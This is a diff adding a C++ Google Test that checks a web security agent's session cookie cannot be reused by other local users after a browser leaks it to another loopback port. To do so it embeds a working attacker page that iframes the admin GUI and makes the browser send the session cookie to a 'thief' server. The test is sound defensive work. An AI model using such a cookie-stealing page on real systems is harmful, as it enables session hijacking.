@@ -236,6 +236,51 @@ TEST_F(WebSecurityAgentTest, ASessionServesOnlyTheUserWhoSignedIn) {
     EXPECT_EQ("de", language());
 }
 
+// The same in a real browser: a page on another user's server of another
+// loopback port gets the session's cookie from the browser of the user who
+// signed in, and its owner presents it from his own account.
+TEST_F(WebSecurityAgentTest, ACookieABrowserGaveAnotherPortServesNoOneElse) {
+    if (access("/usr/bin/chromium", X_OK) != 0) GTEST_SKIP() << "chromium is not installed";
+    // The browser runs as root, the user of this client's socket session.
+    AAPITestResponse made;
+    ASSERT_TRUE(client.request(3, "/status/device",
+                               "<obj><att id=\"type\"><val>user-defined</val></att><att id=\"name\"><val>"
+                               "genGUISession</val></att><att id=\"param\"><obj /></att></obj>",
+                               made));
+    const std::string id = DataSet::fromXML(made.body).value("");
+    ASSERT_EQ(36u, id.size()) << made.body;
+    WebTestServer thief;
+    WebTestServer::Answer page;
+    page.headers = {"Content-Type: text/html"};
+    page.body = "<html><body><iframe id=\"agent\" src=\"" + base() + "/admingui/main-agent.html?_zovraSessionId_=" +
+                id + "\"></iframe><script>document.getElementById('agent').onload = function () {"
+                     " var img = new Image(); img.src = '/steal.png'; document.body.appendChild(img); };"
+                     "</script></body></html>";
+    thief.answer("/attack.html", page);
+
+    ChildProcess browser(headlessChromium(temp / "chromium-profile", thief.url("/attack.html"), temp / "chromium.txt"));
+
+    std::string stolen;
+    EXPECT_TRUE(eventually([&] {
+        for (const std::string& head : thief.heads()) {
+            const size_t at = head.find("_zovraSessionId_=");
+            if (head.rfind("GET /steal.png ", 0) == 0 && at != std::string::npos) stolen = head.substr(at + 17, 36);
+        }
+        return !stolen.empty();
+    }, 120000)) << agenttest::slurp(temp / "chromium.txt");
+    ASSERT_EQ(id, stolen) << "the browser sent the agent's cookie to the other port";
+
+    const std::string before = language();
+    for (uid_t thiefUser : {kEve, kMia}) {
+        const HttpAnswer read = curlAs(thiefUser, cookie(stolen), "/currentuser");
+        EXPECT_EQ(401, read.status) << thiefUser << read.headers << read.body;
+        EXPECT_EQ("", header(read.headers, "X-ZOVRA-TOKEN")) << thiefUser;
+        EXPECT_EQ(401, curlAs(thiefUser, cookie(stolen) + put("xx"), kLanguage).status) << thiefUser;
+    }
+    EXPECT_EQ(before, language());
+    EXPECT_EQ(200, curlAs(kRoot, cookie(stolen), "/currentuser").status) << "the session still serves its owner";
+}
+
 // Every change needs the session's token, whatever the method, and a
 // request naming another site in Origin or Host is refused before it runs.
 TEST_F(WebSecurityAgentTest, ChangesNeedTheTokenAndComeFromTheAgentsOwnPages) {
